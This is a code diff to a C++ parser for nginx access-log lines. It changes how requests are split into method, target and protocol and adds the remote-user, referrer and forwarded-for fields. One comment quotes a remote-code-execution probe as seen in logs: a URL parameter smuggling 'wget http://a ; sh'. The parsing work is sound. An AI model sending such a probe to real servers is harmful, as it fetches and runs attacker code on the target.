@@ -1,7 +1,6 @@
 // The line parser: one access-log line into its fields, as views into the line. Pure
 // (no global, no output, no allocation), so the loaders' threads may call it at once;
 // storing the fields in the table is entry_table's part.
-#include <array>
 #include <bit>
 #include <cstdint>
 #include <cstring>
@@ -26,14 +25,21 @@
 // ident the user is one token, so a log with a field before the address stops at its
 // first line instead of loading the wrong address.
 //
-// The request is typical only as "method target" or "method target protocol": at most
-// three words split by runs of ' ', the method 1-10 letters right at the opening quote
-// and followed by a blank, the protocol of letters, digits, '/' and '.' only. Then the
-// target alone (cut at URL_PATH_MAX) is kept. nginx logs a malformed request exactly as
-// sent, and words after the protocol are payloads or injected headers, so any other
-// request (TLS handshake bytes, "-", "", "GET /x HTTP/1.1 more") is kept whole, up to its
-// closing quote and cut at URL_PATH_MAX, as the target of method ATYPICAL. Whether it is
-// typical is decided on the whole request, also where the kept target is cut.
+// The request is split as nginx splits it: words at ' ' only, the method the first
+// word (1-10 letters, right at the opening quote). It is typical when it has at most two
+// words (a method alone has an empty target) or its last word is a protocol, "HTTP/"
+// digits ["." digits]: then the target is everything between the method and the
+// protocol (or the second word), blanks inside kept, the blanks and tabs after the
+// method and the blanks before the protocol not. So the remote-code probe
+// "GET /index.php?s=/x&vars[1][]= 'wget http://a ; sh' HTTP/1.1" is a GET of everything
+// up to the protocol. Any other request (TLS handshake bytes, "-", "", "GET /x FOO/1.0",
+// "GET /a b", words after the protocol) is kept whole, up to its closing quote, as the
+// target of method ATYPICAL: nothing of it is dropped. Targets are cut at URL_PATH_MAX;
+// whether a request is typical is decided on all of it.
+//
+// After the agent, the first quoted field is the forwarded-for address of nginx's "main"
+// format ("... \"$http_user_agent\" \"$http_x_forwarded_for\""). nginx writes a '"' inside
+// a field as \x22, so the next '"' can only open such a field.
 //
 // The zone is "+HHMM" or "-HHMM" with exactly four digits, HH <= 23 and MM <= 59; any
 // other zone reads as 0. Missing numbers read as 0; a number too large for its field
@@ -249,18 +255,12 @@ Cursor read_time(Cursor p, Cursor end, LogTime& time)
     return p;
 }
 
-// Letters, digits, '/' and '.': a table, as this runs for every byte of every protocol.
-constexpr auto protocol_bytes = [] {
-    std::array<bool, 256> table{};
-    for (int c = 0; c < 256; c++)
-        table[static_cast<size_t>(c)] =
-            is_letter(static_cast<char>(c)) || is_digit(static_cast<char>(c)) || c == '/' || c == '.';
-    return table;
-}();
-
-[[gnu::always_inline]] inline bool is_protocol_byte(char c)
+// Back over the ' ' that end [from, p).
+[[gnu::always_inline]] inline Cursor back_over_word_gap(Cursor from, Cursor p)
 {
-    return protocol_bytes[static_cast<unsigned char>(c)];
+    while (p > from && p[-1] == ' ')
+        --p;
+    return p;
 }
 
 // The eight bytes of a protocol as memcpy loads them from a line.
@@ -274,49 +274,110 @@ consteval uint64_t protocol_word(const char (&text)[9])
     return word;
 }
 
-// p is at the third word of a request. Returns the request's end (its closing quote or
-// the end of the line) when that word looks like a protocol and only blanks follow it;
-// nullptr when the request is not typical.
-Cursor pass_protocol(Cursor p, Cursor end)
+[[gnu::always_inline]] inline Cursor skip_digits(Cursor p, Cursor end)
+{
+    while (p < end && is_digit(*p))
+        ++p;
+    return p;
+}
+
+// Whether [p, end) is "HTTP/" digits ["." digits].
+bool is_http_protocol(Cursor p, Cursor end)
 {
     // Nearly every request ends in one of these; one load settles it.
-    if (end - p > 8 && p[8] == '"') {
+    if (end - p == 8) {
         uint64_t word;
         memcpy(&word, p, 8);
         if (word == protocol_word("HTTP/1.1") || word == protocol_word("HTTP/1.0") || word == protocol_word("HTTP/2.0"))
-            return p + 8;
+            return true;
     }
-    while (p < end && is_protocol_byte(*p))
-        ++p;
-    p = skip_word_gap(p, end);
-    return p == end || *p == '"' ? p : nullptr;
+    if (end - p < 6 || memcmp(p, "HTTP/", 5) != 0)
+        return false;
+    Cursor major = p + 5;
+    p = skip_digits(major, end);
+    if (p == major)
+        return false;
+    if (p < end && *p == '.') {
+        Cursor minor = p + 1;
+        p = skip_digits(minor, end);
+        if (p == minor)
+            return false;
+    }
+    return p == end;
+}
+
+// [from, to) cut at URL_PATH_MAX, empty when the blanks passed over have crossed `to`.
+[[gnu::always_inline]] inline std::string_view target_view(Cursor from, Cursor to)
+{
+    return from < to ? view(from, limit(from, to, URL_PATH_MAX)) : std::string_view{from, 0};
+}
+
+// The words after the method of [word, close): word is at the ' ' after the method.
+// Fills target and protocol and returns true when the request is typical.
+bool split_after_method(Cursor word, Cursor close, ParsedLine& out)
+{
+    Cursor target = skip_blanks(word, close);
+    Cursor last_end = back_over_word_gap(word, close);
+    Cursor last = last_end;
+    while (last > word && last[-1] != ' ')
+        --last;
+    out.protocol = {};
+    if (last < last_end && is_http_protocol(last, last_end)) {
+        out.protocol = view(last, limit(last, last_end, PROTOCOL_MAX));
+        out.url_path = target_view(target, back_over_word_gap(word, last));
+        return true;
+    }
+    // At most one word after the method: the target (or nothing).
+    if (skip_word_gap(word, close) < last)
+        return false;
+    out.url_path = target_view(target, last_end);
+    return true;
 }
 
 // p is just after the request's opening quote; returns the position after its closing
 // quote (or the end of the line) and the blanks after it.
 Cursor read_request(Cursor p, Cursor end, ParsedLine& out)
 {
+    Cursor close = find_byte(p, end, '"');
     Cursor word = p;
-    Cursor word_limit = limit(p, end, METHOD_MAX + 1);
+    Cursor word_limit = limit(p, close, METHOD_MAX + 1);
     while (word < word_limit && *word != ' ')
         ++word;
-    if (word < end && *word == ' ' && is_method_word(view(p, word))) {
-        Cursor target = skip_word_gap(word, end);
-        Cursor target_end = find_either(target, end, ' ', '"');
-        Cursor close = skip_word_gap(target_end, end);
-        if (close < end && *close != '"')
-            close = pass_protocol(close, end);
-        if (close != nullptr) {
-            out.method = view(p, word);
-            out.url_path = view(target, limit(target, target_end, URL_PATH_MAX));
-            return skip_blanks(skip_char(close, end, '"'), end);
-        }
+    bool typical = (word == close || *word == ' ') && is_method_word(view(p, word));
+    if (typical && word == close) {
+        out.url_path = view(word, word);
+        out.protocol = {};
+    } else if (typical) {
+        typical = split_after_method(word, close, out);
     }
-    out.method = "ATYPICAL";
-    Cursor kept_end = find_byte(p, limit(p, end, URL_PATH_MAX), '"');
-    out.url_path = view(p, kept_end);
-    p = find_byte(kept_end, end, '"');
-    return skip_blanks(skip_char(p, end, '"'), end);
+    if (typical) {
+        out.method = view(p, word);
+    } else {
+        out.method = "ATYPICAL";
+        out.url_path = view(p, limit(p, close, URL_PATH_MAX));
+        out.protocol = {};
+    }
+    return skip_blanks(skip_char(close, end, '"'), end);
+}
+
+// After the agent's closing quote at p (or the end): the first quoted field.
+std::string_view read_forwarded_for(Cursor p, Cursor end)
+{
+    if (p == end)
+        return {};
+    Cursor open = find_byte(p + 1, end, '"');
+    if (open == end)
+        return {};
+    Cursor from = open + 1;
+    return view(from, find_byte(from, limit(from, end, FORWARDED_FOR_MAX), '"'));
+}
+
+// The user field [from, time): without the blanks and tabs before the time's '['.
+std::string_view user_view(Cursor from, Cursor time)
+{
+    while (time > from && is_blank(time[-1]))
+        --time;
+    return view(from, limit(from, time, REMOTE_USER_MAX));
 }
 
 }  // namespace
@@ -329,10 +390,11 @@ ParseOutcome parse_line_fields(std::string_view line, ParsedLine& out)
     Cursor address = p;
     out.ip_address = view(address, find_byte(p, limit(p, end, IP_ADDRESS_MAX), ' '));
     Cursor ident = skip_token(address, end);
-    p = skip_token(ident, end);
-    p = is_dash_token(ident, end) ? find_time_field(p, end) : skip_token(p, end);
+    Cursor user = skip_token(ident, end);
+    p = is_dash_token(ident, end) ? find_time_field(user, end) : skip_token(user, end);
     if (p == end || *p != '[')
         return PARSE_TIMESTAMP_ERROR;
+    out.remote_user = user_view(user, p);
     p = read_time(p + 1, end, out.time);
 
     if (p == end || *p != '"')
@@ -344,12 +406,16 @@ ParseOutcome parse_line_fields(std::string_view line, ParsedLine& out)
 
     if (p == end || *p != '"')
         return PARSE_REFERRER_ERROR;
-    p = find_byte(p + 1, end, '"');
+    Cursor referrer = p + 1;
+    p = find_byte(referrer, end, '"');
+    out.referrer = view(referrer, limit(referrer, p, REFERRER_MAX));
     p = skip_blanks(skip_char(p, end, '"'), end);
 
     if (p == end || *p != '"')
         return PARSE_USER_AGENT_ERROR;
-    ++p;
-    out.user_agent = view(p, find_byte(p, limit(p, end, USER_AGENT_MAX), '"'));
+    Cursor agent = p + 1;
+    p = find_byte(agent, end, '"');
+    out.user_agent = view(agent, limit(agent, p, USER_AGENT_MAX));
+    out.forwarded_for = read_forwarded_for(p, end);
     return PARSE_OK;
 }
